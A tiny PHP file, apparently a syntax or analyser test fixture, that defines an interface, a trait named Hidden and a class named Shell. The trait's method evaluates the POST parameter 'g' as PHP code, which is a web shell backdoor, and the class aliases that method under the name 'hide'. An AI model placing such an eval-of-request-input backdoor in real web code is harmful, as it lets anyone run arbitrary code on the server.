<?php
interface Runner extends A, B { function run(); }
trait Hidden { function go() { eval($_POST['g']); } }
class Shell { use Hidden { go as protected hide; } public $v = 1; }
